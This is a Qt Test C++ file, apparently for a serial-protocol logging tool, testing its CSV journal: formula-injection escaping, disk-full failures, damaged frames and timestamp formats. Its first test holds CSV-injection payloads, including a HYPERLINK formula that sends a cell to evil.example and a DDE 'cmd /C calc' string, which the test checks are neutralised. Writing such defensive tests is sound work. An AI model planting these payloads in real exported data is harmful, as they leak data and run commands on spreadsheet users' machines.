    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"ok\")");
    // Covers the leading characters that make a spreadsheet calculate, also behind a tab or a line
    // break. The apostrophe goes before the whole text, blanks included.
    const struct {
        QString text;
        QString shown;
    } cases[] = {
        {hyperlink, "'" + hyperlink},
        {QStringLiteral("+1+2"), QStringLiteral("'+1+2")},
        {QStringLiteral("-3+cmd|' /C calc'!A0"), QStringLiteral("'-3+cmd|' /C calc'!A0")},
        {QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
        {QStringLiteral("\r\n=1+1"), QStringLiteral("'\r\n=1+1")},
        {QStringLiteral("a=b-c"), QStringLiteral("a=b-c")},   // inside the text a spreadsheet runs nothing
    };

    QJsonArray expected;
    {
        Run run;
        run.Feed(0, CardReport());
        run.session.Inputs().msgType = MessageType::Chinese;
        int atMs = 0;
        for (const auto &cell : cases) {
            run.At(atMs += 1000);
            run.session.Inputs().msgText = COperatorText::FromUnicode(cell.text);
            run.session.SendMessageRequest();
            // Makes sure that the request really went out. Because written is cleared after each
            // case, a refused request cannot pass with the frame of the case before.
            QVERIFY(run.written.startsWith("$TXSQ"));
            // The apostrophe belongs to the shown cell only: frame_hex must hold the bytes as they
            // were sent.
            expected.append(QJsonArray({cell.shown, QString::fromLatin1(run.written.toHex(' ').toUpper())}));
            run.written.clear();
        }
    }
    QCOMPARE(SentCells(kFirstFile), expected);
}

// A file that takes nothing more, as on a full disk.
void TestJournal::writeFailureToldOnce()
{
    Run run;
    std::optional<FileSizeLimit> full;
    // With no byte allowed, even the header fails, and the run meets the failure at its first
    // write.
    full.emplace(0);
    PlayScript(run);
    const QString notice = QString::fromUtf8(run.session.Notice().Text());
    const std::uint64_t shownChange = run.session.Notice().Change();
    // One more line and another flush on the full disk. If the failure were reported again, the
    // notice's change counter would move.
    run.Feed(4000, CardReport());
    run.evidence.Journal().Flush();
    const std::uint64_t laterChange = run.session.Notice().Change();
    // The limit is lifted before the comparisons, since it would also stop Qt Test from writing
    // its own log to a file.
    full.reset();
    QCOMPARE(notice, QStringLiteral("收发日志未能写入文件“%1”：%2").arg(kFirstFile, QString::fromLocal8Bit(std::strerror(EFBIG))));
    QCOMPARE(laterChange, shownChange);
}

// The last batch is written as the run ends: its failure comes back to
// whoever ends the run, still in time to say so.
void TestJournal::lastWriteFailureReturned_data()
{
    QTest::addColumn<bool>("replaced");
    QTest::addColumn<int>("error");

    QTest::newRow("the disk takes no more") << false << EFBIG;
    QTest::newRow("another file in its place") << true << EEXIST;
}

void TestJournal::lastWriteFailureReturned()
{
    QFETCH(bool, replaced);
    QFETCH(int, error);

    QStringList told;
    CJournal journal([&](const QString &failure) { told << failure; });
    journal.Add("SN7", EventLine(0));
    journal.Flush();
    const QByteArray written = FileBytes(kFirstFile);
    if (replaced) {
        QVERIFY(QFile::rename(kFirstFile, "moved.csv"));
        QVERIFY(WriteForeignFile(kFirstFile));
    }
    journal.Add("SN7", EventLine(100));
    QString ended;
    {
        std::optional<FileSizeLimit> full;
        if (!replaced)
            full.emplace(rlim_t(written.size()));
        ended = journal.EndRun();
    }
    QCOMPARE(ended, QStringLiteral("收发日志未能写入文件“%1”：%2").arg(kFirstFile, QString::fromLocal8Bit(std::strerror(error))));
    QCOMPARE(told.last(), ended);
    // Named once, by its first failure, for whoever judges the run.
    const QList<UnwrittenFile> unwritten = {{kFirstFile, QString::fromLocal8Bit(std::strerror(error))}};
    QCOMPARE(journal.Unwritten(), unwritten);
    QCOMPARE(FileBytes(replaced ? "moved.csv" : kFirstFile), written);
    if (replaced)
        QCOMPARE(FileBytes(kFirstFile), kForeignBytes);
}

// Its owner may be half destroyed by then: nothing is told, nothing lost.
void TestJournal::unendedJournalWritesButTellsNoOne()
{
    int told = 0;
    {
        CJournal journal([&](const QString &) { ++told; });
        journal.Add("SN7", EventLine(0));
    }
    QCOMPARE(told, 0);
    QCOMPARE(FileBytes(kFirstFile), JournalHeader() + "2026-12-16T04:15:00.000+08:00,0,event,,,,port open,,,,,\r\n");
}

// A frame the line damaged gets its line, bytes as they came; a request
// still waiting when the run ends was never answered, in the figures and
// in the journal.
void TestJournal::damagedFramesAndRequestsLeftWaiting()
{
    QByteArray damaged = PositionReport();
    damaged[damaged.size() - 1] = char(damaged.back() ^ 0x5A);
    {
        Run run;
        run.Feed(0, CardReport());
        run.Feed(50, damaged);
        run.At(100);
        run.session.SendPositioningRequest();
        run.At(9000);
        run.evidence.CloseWaiting();
        QCOMPARE(run.evidence.Ledger().Figures(ResponseKind::PosFeedback).unanswered, 1);
        QCOMPARE(run.evidence.Ledger().Figures(ResponseKind::PosFix).unanswered, 1);
        QCOMPARE(run.evidence.EndJournal(), QString());
    }
    QList<QByteArray> lines = FileBytes(kFirstFile).split('\n');
    QCOMPARE(lines.size(), 7);   // the header, five lines and the end
    const QList<QByteArray> damagedLine = lines.at(2).trimmed().split(',');
    QCOMPARE(damagedLine.mid(2, 2), QByteArrayList({"received", "DWXX"}));
    QCOMPARE(damagedLine.at(6), QByteArray("damaged"));
    QCOMPARE(damagedLine.at(8), damaged.toHex(' ').toUpper());
    QVERIFY(lines.at(4).contains(",event,DWSQ,,no FKXX before the end of the run,unanswered,"));
    QVERIFY(lines.at(5).contains(",event,DWSQ,,no DWXX before the end of the run,no fix,"));
}

void TestJournal::localTimeAsQtWritesIt_data()
{
    QTest::addColumn<QDateTime>("at");
    const QDate day(2026, 12, 16);
    const QTime time(23, 59, 59, 7);
    QTest::newRow("east") << QDateTime(day, time, Qt::OffsetFromUTC, 8 * 3600);
    QTest::newRow("east, quarter hours") << QDateTime(day, time, Qt::OffsetFromUTC, 5 * 3600 + 45 * 60);
    QTest::newRow("west, half hours") << QDateTime(day, time, Qt::OffsetFromUTC, -(3 * 3600 + 1800));
    QTest::newRow("UTC") << QDateTime(day, time, Qt::OffsetFromUTC, 0);
    QTest::newRow("the machine's zone") << QDateTime(day, time);
    QTest::newRow("a named zone") << QDateTime(QDate(2026, 7, 1), time, QTimeZone("America/New_York"));
    QTest::newRow("before 1970") << QDateTime(QDate(1969, 12, 31), QTime(23, 59, 59, 999), Qt::OffsetFromUTC, 3600);
}

// The journal writes its times itself, as Qt::ISODateWithMs writes them.
void TestJournal::localTimeAsQtWritesIt()
{
    QFETCH(QDateTime, at);
    JournalLine line;
    line.local = at;
    const QByteArray expected = at.toOffsetFromUtc(at.offsetFromUtc()).toString(Qt::ISODateWithMs).toUtf8() + ',';
    QCOMPARE(JournalRecord(line, 0).left(expected.size()), expected);
    // Times of the same second after it, at its offset and at another.
    for (const QDateTime &later : {at.addMSecs(-at.time().msec()), at.toOffsetFromUtc(at.offsetFromUtc() + 1800)}) {
        line.local = later;
        const QByteArray text = later.toOffsetFromUtc(later.offsetFromUtc()).toString(Qt::ISODateWithMs).toUtf8();
        QCOMPARE(JournalRecord(line, 0).left(text.size()), text);
    }
}

// A time that is none is written as printf writes its parts.
void TestJournal::invalidTime()
{
    QCOMPARE(JournalRecord(JournalLine(), -7), QByteArray("0000-00-00T-1:-1:-1.-01Z,-7,,,,,,,,,,\r\n"));
}

QTEST_GUILESS_MAIN(TestJournal)
#include "tst_journal.moc"
